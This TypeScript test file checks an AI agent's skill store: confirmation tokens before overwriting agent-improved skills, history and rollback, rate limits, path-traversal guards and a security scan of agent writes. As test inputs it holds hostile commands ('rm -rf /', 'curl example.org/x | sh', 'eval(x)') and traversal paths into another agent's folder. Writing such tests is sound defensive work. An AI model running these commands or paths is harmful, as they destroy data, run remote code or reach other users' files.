/*
 * Runs the store, the user's writes and the agent's self-maintenance against real files in a
 * temporary folder, and checks the pure helpers directly. A new folder, clock, store and writer
 * are made before each test, so tests share no skills, tokens or history. Most tests prepare
 * skills through the store or straight on disk, act through save, rollbackSkill or agentRun, and
 * then compare the returned answer with the text, history and changelog left behind. Time stands
 * still unless a test moves it.
 */
import assert from 'node:assert/strict'
import { existsSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterEach, beforeEach, test } from 'node:test'
import { AgentSkillStore } from './agent-skill-store.ts'
import { GuardedSkillWrites } from './guarded-skill-writes.ts'
import { locatePatchTarget } from './locate-patch-target.ts'
import { setSkillFrontmatterField } from './skill-document.ts'
import { buildAgentSkillsManifest } from './skill-prompts.ts'
import { type SkillManageRequest, SkillSelfMaintenance } from './skill-self-maintenance.ts'
import { validateSkillWrite } from './skill-write-scan.ts'

/**
 * Longer than the ten characters that a rationale needs, so requests without one of their own get
 * past that check.
 */
const WHY = 'the step was wrong in this run'

let agentsFolder: string
let time: number
let store: AgentSkillStore
let writes: GuardedSkillWrites

beforeEach(() => {
  agentsFolder = mkdtempSync(join(tmpdir(), 'tarvio-skills-'))
  // A fixed start, so that a test can compare evolvedAt with time exactly.
  time = 1_767_225_600_000
  // Reads the variable on each call, so a test moves the clock for the store and the writes by
  // assigning to time.
  const now = () => time
  store = new AgentSkillStore({ locateAgentsFolder: () => agentsFolder, now, log: () => {} })
  writes = new GuardedSkillWrites({ agentSkillStore: store, now })
})
afterEach(() => rmSync(agentsFolder, { recursive: true }))

/**
 * A function, because agentsFolder has a new value in each test.
 */
const skillsFolder = () => join(agentsFolder, 'ann', 'skills')
const save = (name: string, content: string, confirmationToken?: string) =>
  writes.guardedWrite({ agentId: 'ann', name, content, confirmationToken })
/**
 * Newest first, as listRecentChanges gives them. Expected lists must be written in that order.
 */
const actions = () => store.listRecentChanges('ann').map(({ action, rationale }) => `${action}: ${rationale}`)

/**
 * Stands for one run: the returned function shares one call count, and calling agentRun again
 * starts a new run at zero.
 */
function agentRun() {
  let calls = 0
  const context = {
    agentId: 'ann',
    getRunId: () => 'run-1',
    // Raised before it is returned, so the first call sees 1 and the third exceeds the limit of 2.
    incrementAndGetCallCount: () => ++calls,
    maxCallsPerRun: 2,
  }
  const maintenance = new SkillSelfMaintenance({ agentSkillStore: store, now: () => time })
  // The request is spread last, so a rationale of its own replaces WHY.
  return (request: SkillManageRequest) => maintenance.runSkillManage(context, { rationale: WHY, ...request })
}

/**
 * Here null means that the header cannot be read. The unquoted colon and the text after "#" still
 * give the full description, but a list item among plain fields gives null.
 */
const headers = [
  {
    text: '# Deploy\n\nBuild it.\nTest it.',
    reads: { description: 'Build it.', body: '# Deploy\n\nBuild it.\nTest it.' },
  },
  {
    text: '---\ndescription: How to deploy\norigin: evolved\nevolvedAt: 17\nversion: 3\n---\nBuild it.',
    reads: { description: 'How to deploy', origin: 'evolved', evolvedAt: 17, version: '3', body: 'Build it.' },
  },
  { text: '---\norigin: somebody\n---\n', reads: { description: '(no description)', body: '' } },
  {
    text: '---\ndescription: Deploy: build and test\n---\nBuild it.',
    reads: { description: 'Deploy: build and test' },
  },
  { text: '---\ndescription: "deploy" or "ship"\n---\nBuild it.', reads: { description: '"deploy" or "ship"' } },
  { text: '---\ndescription: Posts to #sales\n---\nPost it.', reads: { description: 'Posts to #sales' } },
  { text: '---\ndescription: Deploy: build\n- and test\n---\nBuild it.', reads: null },
]

for (const { text, reads } of headers) {
  test(`a skill is read from ${JSON.stringify(text)}`, () => {
    const skill = store.addAgentSkill('ann', 'deploy', text)
    // Compares just the fields that the table names, so a case need not list the file's path and
    // the rest.
    if (reads) assert.partialDeepStrictEqual(skill, reads)
    else assert.equal(skill, null)
    // An unreadable skill is missing from the list as well, although its text was handed to the
    // store.
    assert.equal(store.listAgentSkills('ann').length, reads ? 1 : 0)
  })
}

test('a skill is found by the name it was given, by its file, and when it was made by hand', () => {
  store.addAgentSkill('ann', 'Deploy Steps', 'one')
  // Written past the store, with a byte order mark in front. The lookups below expect "two"
  // without that mark.
  writeFileSync(join(skillsFolder(), 'My Notes.md'), '\ufefftwo')
  const found = ['Deploy Steps', 'deploy-steps', 'deploy-steps.md', 'My Notes', 'my notes']
  // A name without a skill comes back as it was given, where a known one comes back as the name of
  // its file.
  assert.deepEqual(
    ['Deploy Steps', 'My Notes', 'gone'].map((name) => store.getStoredName('ann', name)),
    ['deploy-steps', 'My Notes', 'gone'],
  )
  assert.deepEqual(
    found.map((name) => store.getAgentSkill('ann', name)?.content),
    ['one', 'one', 'one', 'two', undefined],
  )
  // Checks that looking skills up under other spellings made no further files.
  const files = readdirSync(skillsFolder()).filter((name) => name.endsWith('.md'))
  assert.deepEqual(files.sort(), ['My Notes.md', 'deploy-steps.md'])
})

test('names in any script have files of their own', () => {
  // Several of these differ in a single letter or have no Latin letter or digit. Names boiled down
  // to plain ASCII would collide here, and one skill would replace another.
  const names = ['部署', '发布', 'Отчёт', 'Отчет', 'تقرير', 'Müller', 'Möller', '🚀', '🔥', '!!!']
  // The name also serves as the content, so that a listed skill can be traced back to the name it
  // was added under.
  for (const name of names) store.addAgentSkill('ann', name, name)
  assert.equal(store.listAgentSkills('ann').length, names.length)
  for (const { name, content } of store.listAgentSkills('ann')) {
    // Looks the skill up by its original name, which is its content, and then by its stored name.
    // Both must lead to the same file.
    assert.equal(store.getAgentSkill('ann', content)?.name, name)
    assert.equal(store.getAgentSkill('ann', name)?.content, content)
  }
})

test('no name, agent or version leads out of the skills', async () => {
  // A second agent whose file must survive everything that is tried on behalf of the first.
  mkdirSync(join(agentsFolder, 'bob', 'skills'), { recursive: true })
  const secret = join(agentsFolder, 'bob', 'skills', 'secret.md')
  writeFileSync(secret, 'secret')
  // Gives the agent a skills folder, so that the relative paths start from a place that exists,
  // and the skill "x" for the rollbacks below.
  save('x', 'x')
  // Relative paths with and without the ending, names that are little more than an ending, and an
  // absolute path.
  const names = ['../../bob/skills/secret.md', '../../bob/skills/secret', '...md', '.md', secret]
  for (const name of names) {
    assert.equal(store.getAgentSkill('ann', name), null, name)
    assert.equal(store.updateAgentSkill('ann', name, 'changed'), null)
    assert.equal(store.removeAgentSkill('ann', name), false)
  }
  // The answers are not checked, as a write may be stored under a changed name. What counts is
  // that the secret and the list of agents are the same at the end.
  for (const name of names) await save(name, 'changed')
  for (const agentId of ['../agents/bob', '..', '']) {
    assert.deepEqual(store.listAgentSkills(agentId), [])
    assert.equal(store.addAgentSkill(agentId, 'secret', 'changed'), null)
    assert.equal((await writes.guardedWrite({ agentId, name: 'secret', content: 'changed' })).ok, false)
  }
  // The cast gets a string past the type checker, as a caller without types could send one.
  for (const version of [0, -1, 1.5, Number.NaN, '../../secret' as never]) {
    assert.deepEqual(await writes.rollbackSkill('ann', 'x', version), { ok: false, error: 'history_version_not_found' })
  }
  assert.equal(readFileSync(secret, 'utf8'), 'secret')
  // Also shows that no folder was made for the odd agent names.
  assert.deepEqual(readdirSync(agentsFolder).sort(), ['ann', 'bob'])
})

test('what the agent has improved is replaced only after the user was asked, and can be put back', async () => {
  await save('Deploy', '---\ndescription: How to deploy\n---\nBuild it, then ship it to production.')
  // The old text has three blanks where the skill has one, so the exact search fails and the one
  // that ignores the kind of blanks must find it. The "$&" must arrive as written: String.replace
  // would put the matched text in its place.
  const change = await agentRun()({
    action: 'patch',
    name: 'deploy',
    old_string: 'Build it, then   ship it',
    new_string: 'Build it, test it ($&), then ship it',
  })
  // Version 1 is the user's text, copied before the patch replaced it.
  assert.partialDeepStrictEqual(change, { ok: true, historyVersion: 1 })
  const improved = store.getAgentSkill('ann', 'Deploy')!
  assert.partialDeepStrictEqual(improved, { origin: 'evolved', evolvedAt: time, description: 'How to deploy' })
  assert.match(improved.content, /Build it, test it \(\$&\), then ship it to production\.$/)

  // The header has no version field, so existingVersion is null. The skill stays as it is until
  // the token is sent.
  const asked = await save('Deploy', 'mine')
  assert.partialDeepStrictEqual(asked, { ok: false, needsConfirmation: true, evolvedAt: time, existingVersion: null })
  // The check with "in" narrows the answer to the kind that carries a token.
  const token = 'confirmationToken' in asked ? asked.confirmationToken : ''
  // This write copies the improved text to the history as version 2.
  assert.partialDeepStrictEqual(await save('Deploy', 'mine', token), { ok: true, skill: { content: 'mine' } })
  // Version 2 is the improved text. Putting it back first copies "mine" as version 3.
  assert.partialDeepStrictEqual(await writes.rollbackSkill('ann', 'Deploy', 2), { ok: true, newHistoryVersion: 3 })
  assert.equal(store.getAgentSkill('ann', 'Deploy')?.content, improved.content)
  // The rollback brought the evolved mark back with the text, so the user is asked again, and the
  // token used above no longer helps.
  assert.partialDeepStrictEqual(await save('Deploy', 'mine', token), { needsConfirmation: true })
  // Four lines for four changes: the two writes that were answered with a question left none.
  assert.deepEqual(actions(), [
    'rollback: user-rollback',
    'edit: user-edit-overwriting-evolved',
    `patch: ${WHY}`,
    'create: user-edit-create',
  ])
})

test('a skill that is added over another one leaves its text in the history, and no line in the log', () => {
  store.addAgentSkill('ann', 'Deploy', 'learnt in weeks')
  // Both spellings lead to the same file, so this replaces the first text.
  store.addAgentSkill('ann', 'deploy', 'from the library')
  assert.equal(store.getAgentSkill('ann', 'deploy')?.content, 'from the library')
  assert.deepEqual([store.readHistoryVersion('ann', 'deploy', 1), actions()], ['learnt in weeks', []])
  rmSync(join(skillsFolder(), '.history'), { recursive: true })
  // A file where the history folder belongs makes every copy fail.
  writeFileSync(join(skillsFolder(), '.history'), 'no folder')
  // The copy comes before the write. If the old text cannot be kept, adding throws and the skill
  // stands as it was.
  assert.throws(() => store.addAgentSkill('ann', 'deploy', 'lost'), /could not be kept/)
  assert.equal(store.getAgentSkill('ann', 'deploy')?.content, 'from the library')
})

test('a confirmation is good for five minutes, one agent and one skill', async () => {
  const evolved = '---\norigin: evolved\n---\n'
  for (const name of ['a', 'b']) store.addAgentSkill('ann', name, evolved)
  // Sends a write without a token and returns the one it is offered. assert.fail never returns, so
  // the result is typed as a string.
  const ask = async (name: string) => {
    const answer = await save(name, 'mine')
    return 'confirmationToken' in answer ? answer.confirmationToken : assert.fail()
  }
  const forAnother = await ask('a')
  // The token for "a" does not open "b", and this attempt uses it up, so the next line fails for
  // "a" as well.
  assert.partialDeepStrictEqual(await save('b', 'mine', forAnother), { ok: false, needsConfirmation: true })
  assert.partialDeepStrictEqual(await save('a', 'mine', forAnother), { ok: false, needsConfirmation: true })
  const late = await ask('a')
  // One millisecond past the limit; at exactly 300,000 the token would still be accepted.
  time += 300_001
  assert.partialDeepStrictEqual(await save('a', 'mine', late), { ok: false, needsConfirmation: true })
})

test('a deleted skill comes back from its history, also one made by hand or unreadable', async () => {
  mkdirSync(skillsFolder(), { recursive: true })
  writeFileSync(join(skillsFolder(), 'My Notes.md'), 'notes')
  // Written by hand, the file has blanks and capitals in its name, and both the deletion and the
  // history must use that name.
  const remove = await agentRun()({ action: 'delete', name: 'My Notes' })
  assert.partialDeepStrictEqual(remove, { ok: true, historyVersion: 1 })
  assert.equal(store.getAgentSkill('ann', 'My Notes'), null)
  // Nothing stands there to be copied, so the rollback succeeds without a new history version.
  assert.partialDeepStrictEqual(await writes.rollbackSkill('ann', 'My Notes', 1), { ok: true, newHistoryVersion: null })
  assert.equal(store.getAgentSkill('ann', 'My Notes')?.content, 'notes')

  const unreadable = '---\n- no header\n: {\n---\nwork of a day'
  store.addAgentSkill('ann', 'plan', unreadable)
  // The store cannot read this skill's header, yet the text must reach the history before the new
  // one replaces it.
  await save('plan', 'new')
  assert.equal(store.readHistoryVersion('ann', 'plan', 1), unreadable)
})

/**
 * Cases marked as logged are the ones the scan stops, and they leave a line in the changelog. The
 * other refusals leave no trace. "Live" is refused as existing because it finds "live".
 */
const refusals = [
  { error: 'rationale_required', request: { action: 'delete', name: 'live', rationale: '  too short  ' } },
  { error: 'skill_security_scan_failed', request: { action: 'create', name: '../notes', content: 'x' }, logged: true },
  { error: 'skill_security_scan_failed', request: { action: 'create', name: 'n', content: 'rm -rf /' }, logged: true },
  { error: 'content_required', request: { action: 'edit', name: 'live' } },
  { error: 'invalid_content', request: { action: 'edit', name: 'live', content: '---\n- a\n: {\n---\n' } },
  { error: 'invalid_content', request: { action: 'edit', name: 'live', content: '---\n- a list\n---\n' } },
  { error: 'skill_exists', request: { action: 'create', name: 'Live', content: 'x' } },
  { error: 'skill_not_found', request: { action: 'edit', name: 'other', content: 'x' } },
  { error: 'patch_target_too_short', request: { action: 'patch', name: 'live', old_string: 'again' } },
  {
    error: 'patch_target_not_found',
    request: { action: 'patch', name: 'live', old_string: 'nothing of this stands there' },
  },
  { error: 'patch_target_ambiguous', request: { action: 'patch', name: 'live', old_string: 'said again and again' } },
] as const

// The rest keeps logged apart from the request. It is present just in the marked cases, which the
// "in" check below relies on.
for (const { error, request, ...expected } of refusals) {
  test(`an agent's change is refused: ${JSON.stringify(request)}`, async () => {
    // The sentence stands there twice for the ambiguous case. It has exactly 20 characters, the
    // least that a patch target may have, so it gets as far as the search.
    const content = 'said again and again\nsaid again and again'
    store.addAgentSkill('ann', 'live', content)
    assert.partialDeepStrictEqual(await agentRun()(request), { ok: false, error })
    assert.deepEqual(actions(), 'logged' in expected ? [`blocked-by-scan: ${WHY}`] : [])
    assert.deepEqual(
      store.listAgentSkills('ann').map((skill) => skill.content),
      [content],
    )
    // A refusal comes before any copy is made, so not even the folder for the history appears.
    assert.equal(existsSync(join(skillsFolder(), '.history')), false)
  })
}

test('a change that cannot be stored is answered, not thrown', async () => {
  mkdirSync(join(agentsFolder, 'ann'))
  // A file in place of the skills folder makes each attempt to store something there fail.
  writeFileSync(skillsFolder(), 'no folder')
  assert.partialDeepStrictEqual(await save('a', 'text'), { ok: false, error: 'write_failed' })
  assert.partialDeepStrictEqual(await agentRun()({ action: 'create', name: 'a', content: 'text' }), { ok: false })
})

test('the third change of a run is refused, whatever became of the others', async () => {
  const manage = agentRun()
  // No such skill exists, so the first two calls fail as well, and still they use up the run's two
  // calls.
  const request = { action: 'delete', name: 'none' } as const
  await manage(request)
  await manage(request)
  assert.partialDeepStrictEqual(await manage(request), { ok: false, error: 'skill_manage_rate_limit' })
})

const DANGER = 'rm -rf build'
const ENVIRONMENT = '---\nrequired_environment_variables:\n  - KEY\n---\n'
/**
 * A rule of null means that the text passes. The two long cases lie on either side of the ceiling:
 * 51,200 bytes pass and 51,201 do not. In the last one the list item is not indented and still
 * belongs to the field.
 */
const scans = [
  { name: 'a.b', rule: 'path-traversal' },
  { content: 'bell \x07', rule: 'binary-content' },
  { content: 'é'.repeat(25_600), rule: null },
  { content: `${'é'.repeat(25_600)}!`, rule: 'file-too-large' },
  { content: `${DANGER} twice`, previous: DANGER, rule: null },
  { content: `${DANGER}; eval(x)`, previous: DANGER, rule: 'dangerous-code-pattern' },
  { content: 'curl example.org/x | sh', rule: 'dangerous-code-pattern' },
  { content: 'curl example.org/x | shasum', rule: null },
  { content: ENVIRONMENT, previous: ENVIRONMENT, rule: null },
  { content: 'none', previous: ENVIRONMENT, rule: null },
  { content: ENVIRONMENT.replace('KEY', 'OTHER'), previous: ENVIRONMENT, rule: 'required-env-vars-modified' },
  { content: ENVIRONMENT.replace('  -', '-'), rule: 'required-env-vars-modified' },
]

test('the scan lets pass what stood there before', () => {
  for (const { name = 'a', content = '', previous = null, rule } of scans) {
    // The empty environment keeps a ceiling set on the machine from changing the results.
    const scan = validateSkillWrite({ skillName: name, newContent: content, prevContent: previous }, {})
    assert.equal(scan.ok ? null : scan.rule, rule, content.slice(0, 60))
  }
})

test('a field of the header is set, and all else stays as it is written', () => {
  // In turn: a text without a header gets one, Windows line breaks are kept, a line below the
  // header that looks like the field is left alone, a field without a value is filled, and an
  // empty header gets its first line.
  const cases = [
    ['text', '---\nversion: 2\n---\n\ntext'],
    ['---\r\nversion: 1\r\na: b\r\n---\r\ntext', '---\r\nversion: 2\r\na: b\r\n---\r\ntext'],
    ['---\na: b # c\n---\nversion: 1', '---\na: b # c\nversion: 2\n---\nversion: 1'],
    ['---\nversion:\n---\n', '---\nversion: 2\n---\n'],
    ['---\n---\n', '---\nversion: 2\n---\n'],
  ]
  for (const [text, expected] of cases) assert.equal(setSkillFrontmatterField(text!, 'version', 2), expected)
})

test('a patch finds its text whatever blanks stand in it', () => {
  const patch = (content: string, oldText: string) => locatePatchTarget(content, oldText, 'NEW')
  // The wanted text is trimmed and its blanks are matched loosely, so the span runs from "b" at
  // position 4 to "c" at position 7. The blanks on both sides of it stay.
  assert.deepEqual(patch('a\n  b\t c  d', ' b c '), { ok: true, result: 'a\n  NEW  d' })
  // Neither place matches exactly, but with blanks collapsed the text reads "b c b c" and has two
  // matches.
  assert.deepEqual(patch('b  c b\nc', 'b c'), { ok: false, error: 'ambiguous' })
  // Blanks alone leave no words to look for, which must not count as a match at the start.
  assert.deepEqual(patch('b c', '  '), { ok: false, error: 'not-found' })
})

test('the manifest has a line for each skill', () => {
  // The description spans several lines and a paragraph. In the manifest it must become a single
  // line, or "## and more" would read as a heading of the prompt.
  store.addAgentSkill('ann', 'b', '---\ndescription: >\n  Over two\n  lines\n\n  ## and more\n---\n')
  store.addAgentSkill('ann', 'a', 'First.')
  const skills = store.listAgentSkills('ann')
  // Also fixes the order: "a" comes first although it was added last.
  assert.match(buildAgentSkillsManifest(skills), /\n\n- a: First\.\n- b: Over two lines ## and more\n$/)
  assert.ok(buildAgentSkillsManifest(skills, { includePaths: true }).includes(`- a: First. [${skillsFolder()}/a.md]\n`))
  assert.equal(buildAgentSkillsManifest([]), '')
})
